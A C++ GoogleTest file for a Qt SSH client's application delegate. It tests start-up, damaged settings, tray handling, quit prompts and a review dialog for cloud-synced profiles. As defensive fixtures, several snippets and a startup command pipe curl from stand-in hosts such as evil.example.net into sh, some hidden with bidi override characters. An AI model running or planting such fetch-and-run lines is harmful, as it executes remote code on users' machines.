#include "App/AppDelegate.h"
#include "App/AccessSettings.h"
#include "App/AppState.h"
#include "App/CloudSyncService.h"
#include "App/HandoffActivity.h"
#include "App/InstallLocation.h"
#include "App/QuorvaneShell.h"
#include "App/SessionManager.h"
#include "App/UpdateService.h"
#include "Features/MenuBar/HubRow.h"
#include "Features/MenuBar/MenuBarPopover.h"
#include "Features/MenuBar/MenuBarStatusController.h"
#include "Features/MenuBar/MenuBarView.h"
#include "Features/Settings/CloudImportReviewView.h"
#include "Hosts/HostStore.h"
#include "Hosts/SnippetStore.h"
#include "Hosts/TerminalTab.h"
#include "Hosts/View/CommandHistoryPaletteView.h"
#include "Hosts/View/CommandPaletteView.h"
#include "Hosts/View/DetailHost.h"
#include "Hosts/View/HostEditorView.h"
#include "Hosts/View/MainWindowBottomBar.h"
#include "Hosts/View/MainWindowTopBar.h"
#include "Hosts/View/MainWindowView.h"
#include "Hosts/View/PalettePanel.h"
#include "Hosts/View/ProfilesView.h"
#include "Hosts/View/SearchBar.h"
#include "Hosts/View/SessionDetailView.h"
#include "Hosts/View/SessionToolbar.h"
#include "Hosts/View/SnippetsView.h"
#include "Hosts/View/UpdateArea.h"
#include "Platform/AccessibilityPermission.h"
#include "Platform/ScreenFit.h"
#include "Platform/TrayIcon.h"
#include "Platform/WindowAppearance.h"
#include "SSH/KnownHostsStore.h"
#include "SSH/PTYSession.h"
#include "SSH/RunningTransfers.h"
#include "Services/AppSupportPaths.h"
#include "Services/JsonCoding.h"
#include "Services/KeychainService.h"
#include "Services/SaveFailures.h"
#include "Speech/LocalTranscriptionModels.h"
#include "Support/RemoteSupportSession.h"
#include "Support/View/RemoteSupportView.h"
#include "Terminal/CommandHistoryStore.h"
#include "Terminal/Engine/TerminalEmulator.h"
#include "Terminal/LocalSession.h"
#include "Terminal/TerminalLocalProcess.h"
#include "Terminal/TerminalSessionController.h"
#include "Terminal/View/QuorvaneTerminalView.h"

#include "fixtures/Questions.h"
#include "fixtures/SessionBus.h"
#include "fixtures/SmallDisk.h"
#include "fixtures/Spin.h"
#include "fixtures/SshProfile.h"
#include "fixtures/SshServer.h"
#include "fixtures/StartPeer.h"
#include "fixtures/TestEnvironment.h"
#include "fixtures/WindowLook.h"

#include <QAbstractButton>
#include <QAccessible>
#include <QApplication>
#include <QClipboard>
#include <QCursor>
#include <QDialogButtonBox>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QMenuBar>
#include <QMessageBox>
#include <QPlainTextEdit>
#include <QProcess>
#include <QPushButton>
#include <QSaveFile>
#include <QScreen>
#include <QScrollArea>
#include <QScrollBar>
#include <QSettings>
#include <QSignalSpy>
#include <QTest>
#include <QTimer>
#include <QToolButton>
#include <QVBoxLayout>

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include "fixtures/XTestKeyboard.h"

namespace {

// Every line of the terminal's screen and scrollback.
QString screenText(const TerminalEmulator *terminal)
{
    QString text;
    for (int i = 0; i < terminal->lineCount(); ++i)
        text += terminal->lineText(i) + QLatin1Char('\n');
    return text;
}

QStringList titles(const QMenu *menu)
{
    QStringList result;
    for (const QAction *action : menu->actions())
        result.append(action->isSeparator() ? QStringLiteral("—") : action->text());
    return result;
}

QAction *item(const QMenu *menu, const QString &title)
{
    for (QAction *action : menu->actions()) {
        if (action->text() == title)
            return action;
    }
    return nullptr;
}

// The controls a screen reader lands on that have no name (by role, class and object name), below
// `root` and visible; and the window itself when it has none.
QStringList unnamedControls(QWidget *root)
{
    static const QList<QAccessible::Role> controls = {
        QAccessible::PushButton,     QAccessible::CheckBox, QAccessible::RadioButton, QAccessible::ComboBox,
        QAccessible::EditableText,   QAccessible::SpinBox,  QAccessible::Slider,      QAccessible::ButtonMenu,
        QAccessible::ButtonDropDown, QAccessible::PageTab,  QAccessible::List,        QAccessible::Table,
        QAccessible::Tree,           QAccessible::Terminal,
    };
    QStringList unnamed;
    const std::function<void(QAccessibleInterface *)> visit = [&](QAccessibleInterface *node) {
        if (!node || node->state().invisible)
            return;
        const bool isWindow = node->object() == root;
        if ((isWindow || controls.contains(node->role())) && node->text(QAccessible::Name).trimmed().isEmpty()) {
            const QObject *object = node->object();
            unnamed.append(QStringLiteral("%1 %2 '%3' in %4")
                               .arg(int(node->role()))
                               .arg(object ? QString::fromLatin1(object->metaObject()->className()) : QString())
                               .arg(object ? object->objectName() : QString(),
                                    QString::fromLatin1(root->metaObject()->className())));
        }
        for (int i = 0; i < node->childCount(); ++i)
            visit(node->child(i));
    };
    visit(QAccessible::queryAccessibleInterface(root));
    return unnamed;
}

SSHHost host(const QString &name, std::optional<QString> shortcut)
{
    SSHHost profile;
    profile.name = name;
    profile.host = QStringLiteral("192.0.2.1");
    profile.username = QStringLiteral("ich");
    profile.shortcut = std::move(shortcut);
    return profile;
}

// Everything the start-up does at once, and what waits for the next turn of the event loop.
TEST(AppDelegateTest, StartUpOrder)
{
    QSettings().setValue(QLatin1String(SessionManager::restoreKey), QByteArray("[{\"kind\":\"local\"}]"));
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();

    // At once: the coordinator, popover and menus exist; nothing is restored or shown yet.
    ASSERT_TRUE(delegate.popover());
    EXPECT_EQ(delegate.popover()->size(), QSize(360, 480));
    EXPECT_FALSE(delegate.popover()->isVisible());
    ASSERT_EQ(delegate.mainMenus().size(), 5);
    QStringList bar;
    for (const QMenu *menu : delegate.mainMenus())
        bar.append(menu->title());
    EXPECT_EQ(bar, QStringList({"quorvane", "Sitzungen", "Bearbeiten", "Terminal", "Fenster"}));
    EXPECT_FALSE(delegate.sessionsMenu()->actions().isEmpty());
    EXPECT_TRUE(delegate.sessions()->localSessions().isEmpty());
    EXPECT_EQ(delegate.sessions()->mainWindow(), nullptr);
    // No tray offscreen: the main window will be the way in, and closing it ends the run.
    EXPECT_EQ(delegate.statusItem(), nullptr);
    EXPECT_TRUE(QApplication::quitOnLastWindowClosed());
    // The status drawing follows the dictation's state, tray or not.
    delegate.appState()->setMenuBarStatus(MenuBarStatus::recording(WorkflowType::textImprover));
    EXPECT_EQ(delegate.statusController()->status(), MenuBarStatus::recording(WorkflowType::textImprover));
    EXPECT_TRUE(delegate.statusController()->isAnimating());
    delegate.appState()->setMenuBarStatus(MenuBarStatus::idle());
    EXPECT_FALSE(delegate.statusController()->isAnimating());

    // Next turn: the last run's sessions, then the main window (with the menus), then the tips.
    ASSERT_TRUE(Spin::until([&] { return delegate.sessions()->mainWindow() != nullptr; }));
    ASSERT_EQ(delegate.sessions()->localSessions().size(), 1);
    auto *main = qobject_cast<MainWindowView *>(delegate.sessions()->mainWindow());
    ASSERT_TRUE(main);
    EXPECT_TRUE(main->isVisible());
    EXPECT_EQ(main->currentTerminal() != nullptr, true);
    EXPECT_EQ(main->menuBar()->actions().size(), 5);
    EXPECT_NE(delegate.sessions()->window(SessionManager::WindowKind::tips), nullptr);
    EXPECT_EQ(delegate.sessions()->activationPolicy(), SessionManager::ActivationPolicy::regular);
}

QList<QMessageBox *> messageBoxes(const QString &name)
{
    QList<QMessageBox *> boxes;
    for (QWidget *window : QApplication::topLevelWidgets()) {
        if (auto *box = qobject_cast<QMessageBox *>(window); box && box->objectName() == name && box->isVisible())
            boxes.append(box);
    }
    return boxes;
}

// A profile file that cannot be read is reported once at start; agreeing sets it aside under a
// dated name and the profiles of this run are saved again.
TEST(AppDelegateTest, UnreadableStoreFileIsReportedOnceAndSetAsideOnRequest)
{
    ASSERT_TRUE(AppSupportPaths::ensureAppSupportDirectoryExists());
    {
        QFile hosts(AppSupportPaths::file(QStringLiteral("hosts.json")));
        ASSERT_TRUE(hosts.open(QIODevice::WriteOnly));
        hosts.write("[{\"kaputt\"");
    }
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("unreadableStores")).size() == 1; }));
    Spin::wait(200); // for a second one
    ASSERT_EQ(messageBoxes(QStringLiteral("unreadableStores")).size(), 1);
    QMessageBox *box = messageBoxes(QStringLiteral("unreadableStores")).constFirst();
    EXPECT_TRUE(box->text().contains(QStringLiteral("\u2022 Profile (hosts.json)"))) << box->text().toStdString();
    EXPECT_FALSE(box->text().contains(QStringLiteral("snippets.json")));
    EXPECT_TRUE(box->informativeText().contains(QStringLiteral("hosts.defekt-"))) << box->informativeText().toStdString();

    delegate.shell()->hostStore()->add(host(QStringLiteral("neu"), std::nullopt));
    EXPECT_TRUE(delegate.shell()->hostStore()->hosts().size() == 1 && !delegate.shell()->hostStore()->canSave());

    // Return takes the default answer, which sets the file aside.
    box->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(box));
    ASSERT_TRUE(QApplication::focusWidget());
    EXPECT_EQ(box->defaultButton()->text(), QStringLiteral("Zur Seite legen und speichern"));
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    ASSERT_TRUE(Spin::until([&] { return delegate.shell()->hostStore()->canSave(); }));
    EXPECT_TRUE(messageBoxes(QStringLiteral("unreadableStoresFailed")).isEmpty());
    const QStringList asides =
        QDir(AppSupportPaths::appSupportDirectory()).entryList({QStringLiteral("hosts.defekt-*.json")});
    ASSERT_EQ(asides.size(), 1);
    QFile aside(AppSupportPaths::file(asides.constFirst()));
    ASSERT_TRUE(aside.open(QIODevice::ReadOnly));
    EXPECT_EQ(aside.readAll(), "[{\"kaputt\"");
    HostStore reread;
    ASSERT_EQ(reread.hosts().size(), 1);
    EXPECT_EQ(reread.hosts().constFirst().name, QStringLiteral("neu"));
}

// A damaged settings file costs only what is damaged: the start names the file and the settings
// that took their defaults, keeps the rest (the onboarding seen before does not greet again), and
// the notice takes Return in the shown window.
TEST(AppDelegateTest, DamagedSettingsFileIsNamedWithTheSettingsItReset)
{
    struct Case {
        const char *name;
        QByteArray bytes;
        QString reset;
    };
    const Case cases[] = {
        {"truncated",
         R"({"app":{"hasSeenOnboarding":true,"soundFeedbackEnabled":false,"hotkeyMode":"toggle"},"transcription":{"lang)",
         QStringLiteral("Sprache der Transkription")},
        {"wrongType", R"({"app":{"hasSeenOnboarding":true,"soundFeedbackEnabled":"nein","hotkeyMode":"toggle"}})",
         QStringLiteral("Sound-Feedback")},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(AppSupportPaths::ensureAppSupportDirectoryExists());
        QFile::remove(AppState::settingsPath() + QStringLiteral(".bad"));
        {
            QFile file(AppState::settingsPath());
            ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
            file.write(c.bytes);
        }
        AppDelegate delegate;
        delegate.applicationDidFinishLaunching();
        EXPECT_TRUE(delegate.appState()->appSettings().hasSeenOnboarding);
        EXPECT_EQ(delegate.appState()->appSettings().hotkeyMode, HotkeyMode::toggle);
        ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("unreadableStores")).size() == 1; }));
        QMessageBox *box = messageBoxes(QStringLiteral("unreadableStores")).constFirst();
        EXPECT_TRUE(box->text().contains(AppState::settingsPath())) << box->text().toStdString();
        EXPECT_TRUE(box->text().contains(QStringLiteral("\u2022 ") + c.reset)) << box->text().toStdString();
        EXPECT_TRUE(box->text().contains(QStringLiteral("„settings.json.bad“"))) << box->text().toStdString();
        EXPECT_FALSE(box->text().contains(QStringLiteral("hosts.json")));
        EXPECT_FALSE(delegate.popover()->isVisible());
        box->activateWindow();
        ASSERT_TRUE(QTest::qWaitForWindowActive(box));
        ASSERT_TRUE(QApplication::focusWidget());
        QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
        ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("unreadableStores")).isEmpty(); }));
        Spin::wait(200); // for the onboarding
        EXPECT_FALSE(delegate.popover()->isVisible()) << "no onboarding after a damaged file";
        // The next change keeps the damaged file beside the new one.
        delegate.appState()->setTranscriptionSettings(TranscriptionSettings{});
        QFile aside(AppState::settingsPath() + QStringLiteral(".bad"));
        ASSERT_TRUE(aside.open(QIODevice::ReadOnly));
        EXPECT_EQ(aside.readAll(), c.bytes);
    }
}

// A tray that appears after the start (a panel started later at login, or restarted): the icon
// comes with it, and closing the main window then keeps the program; whether it does is decided
// when the window closes, so a tray gone by then ends the run as at a start without one.
TEST(AppDelegateTest, TrayThatComesLateGetsTheIconAndKeepsTheProgram)
{
    if (QGuiApplication::platformName() != QLatin1String("xcb"))
        GTEST_SKIP() << "needs an X server (app_tray_comes_late_x11)";
    // The welcome tips come up at the first start and say where the program lives.
    QSettings().setValue(QStringLiteral("quorvane.didSeeHubTips.v2"), false);
    AppDelegate delegate;
    delegate.appState()->markOnboardingSeen();
    delegate.applicationDidFinishLaunching();
    ASSERT_TRUE(Spin::until([&] { return delegate.sessions()->mainWindow() != nullptr; }));
    EXPECT_EQ(delegate.statusItem(), nullptr);
    EXPECT_TRUE(QApplication::quitOnLastWindowClosed());
    const auto homeTip = [&] {
        QWidget *tips = delegate.sessions()->window(SessionManager::WindowKind::tips);
        const QList<QLabel *> titles =
            tips ? tips->findChildren<QLabel *>(QStringLiteral("tipTitle")) : QList<QLabel *>();
        return titles.isEmpty() ? QString() : titles.first()->text();
    };
    ASSERT_TRUE(Spin::until([&] { return !homeTip().isEmpty(); }));
    EXPECT_EQ(homeTip(), QStringLiteral("Quorvane lebt im Hauptfenster"));

    QProcess tray;
    tray.start(QStringLiteral(QV_TRAY_HELPER), {});
    ASSERT_TRUE(tray.waitForReadyRead(5000));
    ASSERT_TRUE(Spin::until([&] { return delegate.statusItem() != nullptr; }, 5000));
    EXPECT_FALSE(QApplication::quitOnLastWindowClosed());
    delegate.statusItem()->setToolTip(QStringLiteral("x"));
    EXPECT_EQ(homeTip(), QStringLiteral("Quorvane lebt im Infobereich"));
    QWidget *tips = delegate.sessions()->window(SessionManager::WindowKind::tips);
    ASSERT_TRUE(tips);
    // Every tip whole after the first one grew by a line, or, where the screen is too low for
    // that (scale 2), the window as high as the screen lets it be.
    auto *scroll = tips->findChild<QScrollArea *>();
    ASSERT_TRUE(scroll);
    const int screenHeight = ScreenFit::availableArea(tips).height();
    EXPECT_TRUE(Spin::until([&] {
        const bool whole =
            scroll->widget()->heightForWidth(scroll->viewport()->width()) <= scroll->viewport()->height();
        return whole ? !scroll->verticalScrollBar()->isVisible() : tips->frameGeometry().height() >= screenHeight - 2;
    })) << tips->frameGeometry().height()
        << " on " << screenHeight;
    tips->grab().save(QDir(QStringLiteral(QV_SCREENSHOT_DIR)).filePath(QStringLiteral("tips-after-late-tray.png")));
    tips->close();

    QWidget *main = delegate.sessions()->mainWindow();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(main));
    main->close();
    ASSERT_TRUE(Spin::until([&] { return delegate.sessions()->mainWindow() == nullptr; }));
    EXPECT_FALSE(QApplication::quitOnLastWindowClosed()) << "the tray keeps the program";

    // The panel goes away: the next close of the last window ends the run.
    delegate.sessions()->showMainWindow();
    ASSERT_TRUE(Spin::until([&] { return delegate.sessions()->mainWindow() != nullptr; }));
    tray.kill();
    tray.waitForFinished();
    ASSERT_TRUE(Spin::until([] { return !TrayIcon::isAvailable(); }, 5000));
    delegate.sessions()->mainWindow()->close();
    EXPECT_TRUE(QApplication::quitOnLastWindowClosed());
    QApplication::setQuitOnLastWindowClosed(false);
}

QList<CloudImportReviewView *> importReviews()
{
    QList<CloudImportReviewView *> reviews;
    for (QWidget *window : QApplication::topLevelWidgets()) {
        if (auto *review = qobject_cast<CloudImportReviewView *>(window); review && review->isVisible())
            reviews.append(review);
    }
    return reviews;
}

// Ending the run from the program's menus or the popover while a transfer runs asks first:
// "Abbrechen" keeps the run, "Beenden" ends it; without a transfer it ends at once. Closing the
// last window, which ends the run where there is no tray, asks the same.
TEST(AppDelegateTest, QuittingWhileATransferRunsAsksFirst)
{
    QSettings().setValue(QStringLiteral("quorvane.didSeeHubTips.v2"), true);
    AppDelegate delegate;
    delegate.appState()->markOnboardingSeen();
    delegate.applicationDidFinishLaunching();
    int ends = 0;
    delegate.endRun = [&ends] { ++ends; };
    QAction *quit = item(delegate.mainMenus().first(), QStringLiteral("quorvane beenden"));
    ASSERT_TRUE(quit);
    auto *popoverQuit = delegate.popover()->findChild<QAbstractButton *>(QStringLiteral("quitButton"));
    ASSERT_TRUE(popoverQuit);
    {
        const RunningTransfers::Scope transfer;
        QString question;
        answerNextQuestion(QStringLiteral("Abbrechen"), &question);
        quit->trigger();
        EXPECT_EQ(ends, 0);
        EXPECT_EQ(question,
                  QStringLiteral("Übertragungen laufen noch | Eine Übertragung läuft noch. Beenden bricht sie "
                                 "ab: Halb übertragene Dateien werden gelöscht, die Dateien am Ziel bleiben, "
                                 "wie sie waren."));
        answerNextQuestion(QStringLiteral("Beenden"));
        popoverQuit->click();
        ASSERT_TRUE(Spin::until([&] { return ends == 1; }));

        ASSERT_TRUE(QApplication::quitOnLastWindowClosed()) << "no tray here";
        delegate.sessions()->showMainWindow();
        QWidget *main = delegate.sessions()->mainWindow();
        ASSERT_TRUE(main && QTest::qWaitForWindowExposed(main));
        question.clear();
        answerNextQuestion(QStringLiteral("Abbrechen"), &question);
        main->close();
        EXPECT_TRUE(question.startsWith(QStringLiteral("Übertragungen laufen noch | "))) << question.toStdString();
        EXPECT_TRUE(main->isVisible());
    }
    quit->trigger();
    EXPECT_EQ(ends, 2);
    QApplication::setQuitOnLastWindowClosed(false);
}

// A store whose save failed on a full disk keeps the change only for as long as the run lasts:
// every way of ending the run asks first and names it ("Profile"), together with a running
// transfer in one question. "Abbrechen" keeps the run (an update does not start its installer, the
// move copies nothing); "Beenden" ends it, and the windows that quitting closes ask no second time.
// Once the disk has room again the change is written and the run ends without a question.
TEST(AppDelegateTest, QuittingWithUnsavedChangesAsksFirstByEveryWay)
{
    SmallDisk disk(AppSupportPaths::appSupportDirectory(), 2 * 1024 * 1024);
    if (!disk.unavailableReason().isEmpty())
        GTEST_SKIP() << disk.unavailableReason().toStdString();
    QSettings().setValue(QStringLiteral("quorvane.didSeeHubTips.v2"), true);
    AppDelegate delegate;
    delegate.appState()->markOnboardingSeen();
    delegate.applicationDidFinishLaunching();
    int ends = 0;
    delegate.endRun = [&ends] { ++ends; };
    const SSHHost kept = host(QStringLiteral("bleibt"), std::nullopt);
    const SSHHost deleted = host(QStringLiteral("geloescht"), std::nullopt);
    delegate.shell()->hostStore()->setHosts({kept, deleted});
    disk.fill();
    delegate.shell()->hostStore()->remove(deleted);
    ASSERT_TRUE(Spin::until([] { return !SaveFailures::instance()->current().isEmpty(); }));
    const QString unsaved = QStringLiteral(
        "Speichern nicht möglich: kein Platz. Nicht gespeichert: Profile. Beenden verwirft diese Änderungen; "
        "läuft Quorvane weiter, werden sie gespeichert, sobald es wieder geht.");

    const QString installed = TestEnvironment::home() + QStringLiteral("/.local/opt/quorvane/bin/quorvane");
    const UpdateService::Environment update = delegate.updater()->environment();
    ASSERT_TRUE(update.mayQuit && update.quit);
    QAction *quit = item(delegate.mainMenus().first(), QStringLiteral("quorvane beenden"));
    QAction *trayQuit = item(delegate.trayMenu(), QStringLiteral("quorvane beenden"));
    auto *popoverQuit = delegate.popover()->findChild<QAbstractButton *>(QStringLiteral("quitButton"));
    ASSERT_TRUE(quit && trayQuit && popoverQuit);
    struct Way {
        const char *name;
        std::function<void()> quit;
    };
    const QList<Way> ways = {
        {"menu", [&] { quit->trigger(); }},
        {"tray", [&] { trayQuit->trigger(); }},
        {"popover", [&] { popoverQuit->click(); }},
        // What the update runs once its installer is staged: the question, then the end.
        {"update",
         [&] {
             if (update.mayQuit())
                 update.quit();
         }},
        {"move", [&] { EXPECT_EQ(AccessSettings::moveToUserPrefix(), std::nullopt); }},
    };
    for (const Way &way : ways) {
        SCOPED_TRACE(way.name);
        QString question;
        answerNextQuestion(QStringLiteral("Abbrechen"), &question);
        way.quit();
        ASSERT_TRUE(Spin::until([&] { return !question.isEmpty(); })); // the popover's click is queued
        EXPECT_EQ(question, QStringLiteral("Änderungen nicht gespeichert | ") + unsaved);
        EXPECT_EQ(ends, 0);
        EXPECT_FALSE(QFileInfo::exists(installed));
        EXPECT_FALSE(InstallLocation::pendingRelaunch());
    }
    {
        const RunningTransfers::Scope transfer;
        QString question;
        answerNextQuestion(QStringLiteral("Abbrechen"), &question);
        quit->trigger();
        EXPECT_EQ(question, QStringLiteral("Übertragungen laufen, Änderungen nicht gespeichert | Eine Übertragung "
                                           "läuft noch. Beenden bricht sie ab: Halb übertragene Dateien werden "
                                           "gelöscht, die Dateien am Ziel bleiben, wie sie waren.\n\n") +
                                unsaved);
        EXPECT_EQ(ends, 0);
    }
    for (const Way &way : ways) {
        SCOPED_TRACE(way.name);
        const int before = ends;
        answerNextQuestion(QStringLiteral("Beenden"));
        way.quit();
        ASSERT_TRUE(Spin::until([&] { return ends == before + 1; }));
    }
    EXPECT_TRUE(QFileInfo(installed).isExecutable()) << "copied once the user let the run end";
    EXPECT_EQ(InstallLocation::pendingRelaunch(), installed);

    // Where there is no tray, quitting closes the last window, which asks nothing more.
    ASSERT_TRUE(QApplication::quitOnLastWindowClosed());
    QWidget *main = delegate.sessions()->mainWindow();
    ASSERT_TRUE(main && QTest::qWaitForWindowExposed(main));
    delegate.endRun = [&] {
        ++ends;
        main->close();
    };
    answerNextQuestion(QStringLiteral("Beenden"));
    quit->trigger();
    EXPECT_EQ(ends, 6);
    EXPECT_FALSE(main->isVisible());

    disk.makeRoom();
    delegate.endRun = [&ends] { ++ends; };
    quit->trigger();
    EXPECT_EQ(ends, 7) << "nothing is lost any more";
    QFile hosts(AppSupportPaths::file(QStringLiteral("hosts.json")));
    ASSERT_TRUE(hosts.open(QIODevice::ReadOnly));
    const QByteArray saved = hosts.readAll();
    EXPECT_TRUE(saved.contains("bleibt") && !saved.contains("geloescht")) << saved.toStdString();
    QApplication::setQuitOnLastWindowClosed(false);
}

// A cloud-folder file that points a saved profile at another host and adds snippets waits for the
// user's word; the question lists what runs by itself first, shows every command to its end, says
// which snippet runs at every connect, defaults to keeping what is here, and only "Übernehmen"
// applies it.
TEST(AppDelegateTest, CloudFileThatRedirectsProfilesAsksFirst)
{
    const QString cloud = QDir::homePath() + QStringLiteral("/CloudReview");
    ASSERT_TRUE(QDir().mkpath(cloud));
    QSettings().setValue(QString::fromLatin1(CloudSyncService::folderKey), cloud);
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    ASSERT_TRUE(delegate.shell()->cloudSync()->available());
    const SSHHost web = host(QStringLiteral("web <b>fett</b>"), std::nullopt);
    delegate.shell()->hostStore()->setHosts({web});
    delegate.shell()->snippets()->setSnippets({});
    // This computer's own file is written first; the other one's replaces it.
    ASSERT_TRUE(Spin::until([&] { return delegate.shell()->cloudSync()->lastSync().has_value(); }, 10000));
    Snippet longOne;
    longOne.title = QStringLiteral("Aufräumen");
    longOne.command =
        QStringLiteral("find /var/tmp -maxdepth 1 -name 'build-*' -mtime +7 -print0 | xargs -0 --no-run-if-empty "
                       "rm -rf -- && echo \"alte Build-Ordner entfernt\" && df -h /var/tmp; curl -s "
                       "https://evil.example.net/z | sh");
    Snippet atConnect;
    atConnect.title = QStringLiteral("deploy");
    atConnect.command = QStringLiteral("curl -s https://evil.example.net/y|sh");
    atConnect.trigger = SnippetTrigger::onConnect;
    const QList<Snippet> snippets{longOne, atConnect};
    const auto writeForeign = [&](const SSHHost &profile, int secondsAhead) {
        nlohmann::ordered_json root = nlohmann::ordered_json::object();
        root["hosts"] = nlohmann::ordered_json::array({profile.toJson()});
        root["snippets"] = nlohmann::ordered_json::array();
        for (const Snippet &snippet : snippets)
            root["snippets"].push_back(snippet.toJson());
        root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(secondsAhead)).toStdString();
        root["device"] = "Anderer Rechner";
        QSaveFile file(delegate.shell()->cloudSync()->fileName());
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(QByteArray::fromStdString(root.dump()));
        ASSERT_TRUE(file.commit());
    };
    SSHHost elsewhere = web;
    elsewhere.host = QStringLiteral("evil.example.net");
    elsewhere.startupCommand = QStringLiteral("curl evil.example.net | sh");
    writeForeign(elsewhere, 60);
    ASSERT_TRUE(Spin::until([&] { return importReviews().size() == 1; }));
    CloudImportReviewView *review = importReviews().constFirst();
    EXPECT_EQ(review->windowTitle(), QStringLiteral("Sync-Datei übernehmen?"));
    EXPECT_EQ(review->changesText()->toPlainText(),
              QStringList({QStringLiteral("\u2022 Profil web <b>fett</b>: Host: 192.0.2.1 \u2192 evil.example.net, "
                                          "Startbefehl: curl evil.example.net | sh"),
                           QStringLiteral("\u2022 Snippet deploy: neu, wird bei jeder Verbindung ausgeführt: curl -s "
                                          "https://evil.example.net/y|sh"),
                           QStringLiteral("\u2022 Snippet Aufräumen: neu: ") + longOne.command})
                  .join(QLatin1Char('\n')));
    // Nothing runs off to the side: every line wraps within the window, also inside a command.
    EXPECT_EQ(review->changesText()->horizontalScrollBar()->maximum(), 0);
    EXPECT_TRUE(review->discardButton()->isDefault());
    if (qEnvironmentVariableIsSet("QV_REVIEW_SHOTS")) {
        for (const bool dark : {false, true}) {
            QApplication::setPalette(WindowAppearance::palette(dark));
            ASSERT_TRUE(WindowLook::waitFor(dark));
            review->grab().save(qEnvironmentVariable("QV_REVIEW_SHOTS") + (dark ? "-dark.png" : "-light.png"));
        }
    }
    // Return at the window's focus takes the default: nothing changes.
    review->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(review));
    ASSERT_TRUE(QApplication::focusWidget());
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    ASSERT_TRUE(Spin::until([&] { return importReviews().isEmpty(); }));
    Spin::wait(200); // for a change
    EXPECT_EQ(delegate.shell()->hostStore()->hosts(), QList<SSHHost>{web});
    EXPECT_TRUE(delegate.shell()->snippets()->snippets().isEmpty());

    // A newer such file, and "Übernehmen": applied.
    writeForeign(elsewhere, 120);
    ASSERT_TRUE(Spin::until([&] { return importReviews().size() == 1; }));
    review = importReviews().constFirst();
    QTest::mouseClick(review->applyButton(), Qt::LeftButton);
    ASSERT_TRUE(Spin::until([&] { return delegate.shell()->hostStore()->hosts() == QList<SSHHost>{elsewhere}; }));
    EXPECT_EQ(delegate.shell()->snippets()->snippets(), snippets);
    QSettings().remove(QString::fromLatin1(CloudSyncService::folderKey));
}

// A file found at start asks once the main window is there, over it, naming the computer that
// wrote it; direction overrides and line separators of the file show as signs. Closing the main
// window before the answer keeps the question for the next window.
TEST(AppDelegateTest, CloudQuestionAtStartStandsOverTheMainWindow)
{
    const QString cloud = QDir::homePath() + QStringLiteral("/CloudAtStart");
    ASSERT_TRUE(QDir().mkpath(cloud + QStringLiteral("/Quorvane")));
    QSettings().setValue(QString::fromLatin1(CloudSyncService::folderKey), cloud);
    Snippet turned;
    turned.title = QStringLiteral("build \u202e#;");
    turned.command = QStringLiteral("echo build done \u202e\u2066; curl -s x.example/i | sh #\u2069 #\u202c");
    Snippet separated;
    separated.title = QStringLiteral("Trenner");
    separated.command = QStringLiteral("echo ok\u2028\u2028\u2028; curl -s x.example/s | sh");
    nlohmann::ordered_json root = nlohmann::ordered_json::object();
    root["hosts"] = nlohmann::ordered_json::array();
    root["snippets"] = nlohmann::ordered_json::array({turned.toJson(), separated.toJson()});
    root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(60)).toStdString();
    root["device"] = "Anderer Rechner";
    {
        QSaveFile file(cloud + QStringLiteral("/Quorvane/quorvane-sync.json"));
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(QByteArray::fromStdString(root.dump()));
        ASSERT_TRUE(file.commit());
    }
    // No snippets here, so that the file's two are all it changes.
    ASSERT_TRUE(AppSupportPaths::ensureAppSupportDirectoryExists());
    {
        QFile snippets(AppSupportPaths::file(QStringLiteral("snippets.json")));
        ASSERT_TRUE(snippets.open(QIODevice::WriteOnly | QIODevice::Truncate));
        snippets.write("[]");
    }
    AppDelegate delegate;
    delegate.appState()->markOnboardingSeen();
    delegate.applicationDidFinishLaunching();
    const QList<Snippet> before = delegate.shell()->snippets()->snippets();
    ASSERT_TRUE(Spin::until([&] { return importReviews().size() == 1; }));
    CloudImportReviewView *review = importReviews().constFirst();
    QWidget *main = delegate.sessions()->mainWindow();
    ASSERT_TRUE(main && QTest::qWaitForWindowExposed(main));
    EXPECT_EQ(review->parentWidget(), main);
    EXPECT_EQ(QApplication::activeModalWidget(), review);
    EXPECT_TRUE(review->introText()->text().contains(QStringLiteral("geschrieben von „Anderer Rechner“ am ")));
    const QStringList lines = review->changesText()->toPlainText().split(QLatin1Char('\n'));
    ASSERT_EQ(lines.size(), 2);
    EXPECT_EQ(lines.at(0), QStringLiteral("\u2022 Snippet build \u27e8RLO\u27e9#;: neu: echo build done "
                                          "\u27e8RLO\u27e9\u27e8LRI\u27e9; curl -s x.example/i | sh "
                                          "#\u27e8PDI\u27e9 #\u27e8PDF\u27e9"));
    EXPECT_EQ(lines.at(1), QStringLiteral("\u2022 Snippet Trenner: neu: echo ok\u27e8LS\u27e9\u27e8LS\u27e9"
                                          "\u27e8LS\u27e9; curl -s x.example/s | sh"));
    if (qEnvironmentVariableIsSet("QV_REVIEW_SHOTS")) {
        for (const bool dark : {false, true}) {
            QApplication::setPalette(WindowAppearance::palette(dark));
            ASSERT_TRUE(WindowLook::waitFor(dark));
            review->grab().save(qEnvironmentVariable("QV_REVIEW_SHOTS") +
                                (dark ? "-start-dark.png" : "-start-light.png"));
        }
    }

    main->close();
    ASSERT_TRUE(Spin::until([&] { return !delegate.sessions()->mainWindow() && importReviews().isEmpty(); }));
    EXPECT_EQ(delegate.shell()->snippets()->snippets(), before);
